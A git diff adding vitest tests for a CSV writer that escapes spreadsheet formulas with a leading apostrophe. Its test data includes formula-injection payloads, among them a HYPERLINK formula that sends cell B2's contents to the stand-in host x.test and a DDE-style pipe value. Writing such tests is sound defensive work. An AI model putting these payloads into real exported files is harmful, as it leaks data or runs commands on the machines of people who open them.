@@ -1,6 +1,6 @@
 import { expect, test } from 'vitest';
 
-import { parseCsv } from './csv';
+import { csvText, parseCsv } from './csv';
 
 test.each([
   [
@@ -26,4 +26,26 @@ test.each([
   ['', []],
 ])('%j', (text, records) => {
   expect(parseCsv(text)).toEqual(records);
+});
+
+test('a table is read again as it was written', () => {
+  const rows = [
+    ['Name', 'Price'],
+    ['Piña, "sweet"\r\n5 kg', '5'],
+    ['Soap\r=1+1', ''],
+  ];
+  expect(parseCsv(csvText(rows))).toEqual(rows);
+});
+
+test.each([
+  ['=HYPERLINK("http://x.test/"&B2,"Price")', `"'=HYPERLINK(""http://x.test/""&B2,""Price"")"`],
+  ['\t@SUM(A1)', "'\t@SUM(A1)"],
+  ['-2+3|x!A0', "'-2+3|x!A0"],
+  ['+63 917 555 0101', "'+63 917 555 0101"],
+  ['-120.50', '-120.50'],
+  ['-', '-'],
+  [-2, '-2'],
+  [null, ''],
+])('a spreadsheet shows %j and runs nothing', (value, cell) => {
+  expect(csvText([[value]])).toBe(`\uFEFF${cell}`);
 });
